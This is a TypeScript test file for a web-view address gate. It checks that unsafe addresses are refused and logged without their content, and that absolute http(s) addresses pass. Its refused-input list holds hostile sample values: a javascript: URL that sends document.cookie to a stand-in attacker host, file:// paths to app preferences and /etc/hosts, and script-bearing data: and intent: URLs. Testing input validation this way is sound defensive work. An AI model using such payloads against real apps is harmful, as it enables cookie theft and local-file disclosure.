/*
 * Checks both sides of the gate in front of web view loads: refused addresses answer undefined and
 * leave one log line free of their content, while absolute http(s) addresses pass without a log
 * line. Console output is diverted into the shared array `logged`, which starts empty for each
 * test.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { EnvConfig, type EnvConfigFields } from '#/app/data/env_config';
import { registry } from '#/platform/registry';
import { loadableWebAddress } from './web_address_gate';

let logged: string[];

beforeEach(() => {
  registry.put(EnvConfig, new EnvConfig({ env: 'prod' } as EnvConfigFields));
  logged = [];
  // These five console methods are captured alike, so the assertions do not depend on the level
  // the logger writes with.
  for (const level of ['log', 'warn', 'error', 'info', 'debug'] as const) {
    vi.spyOn(console, level).mockImplementation((...args: unknown[]) => logged.push(args.join(' ')));
  }
});

// Puts the real console methods back, so the spies do not outlast their test.
afterEach(() => vi.restoreAllMocks());

// Addresses as the server's fields might carry them, each of which reaches a web view or "/web".
const refused: [field: string, address: string | null][] = [
  ['announcement link', 'javascript:fetch("//evil.example/?c="+document.cookie)'],
  ['guide tab address', 'file:///data/data/com.grel.mevra/shared_prefs/config.xml'],
  ['wiki tab address', 'FILE:///etc/hosts'],
  ['map tab address', ' file:///sdcard/map.html?token=abc'],
  ['news entry address', 'data:text/html,<script>alert(1)</script>'],
  ['related-article link', 'JavaScript:alert(document.domain)'],
  ['web rank channel address', 'javascript:void(0)?secret=1'],
  ['message link', 'intent://scan/#Intent;scheme=zxing;end'],
  ['message link without scheme', '//www.grel.example/news/1.html?uid=42'],
  ['relative guide address', '/games/1/zq.html?token=abc'],
  ['blob news address', 'blob:http://127.0.0.1:38010/9c1e'],
  ['missing tab address', null],
  ['empty announcement link', ''],
  ['http without a host', 'http://'],
];

describe('loadableWebAddress', () => {
  it.each(refused)('refuses the %s %j and logs it without its content', (_field, address) => {
    expect(loadableWebAddress(address, 'web page')).toBeUndefined();
    // One line exactly: a refusal must not be silent, nor be reported twice.
    expect(logged).toHaveLength(1);
    expect(logged[0]).toContain('web page');
    // These words are taken from the scripts, paths and queries of the refused addresses. The
    // whole list is checked for every row, so a log line that quoted its address would fail on a
    // row that holds one of them.
    for (const secret of ['cookie', 'token', 'secret', 'uid', 'alert', 'fetch', 'shared_prefs', '9c1e']) {
      expect(logged[0]).not.toContain(secret);
    }
  });

  it.each([
    [
      'https://www.grel.example/games/1/zq.html?tab=2#top',
      'https://www.grel.example/games/1/zq.html?tab=2#top',
    ],
    ['  http://127.0.0.1:38006/rank/web.html ', 'http://127.0.0.1:38006/rank/web.html'],
    ['HTTPS://WWW.GREL.EXAMPLE/a', 'HTTPS://WWW.GREL.EXAMPLE/a'],
    ['https://outside.example', 'https://outside.example'],
  ])('lets the absolute address %j load as %j, unlogged', (address, loaded) => {
    expect(loadableWebAddress(address, 'web page')).toBe(loaded);
    expect(logged).toEqual([]);
  });
});
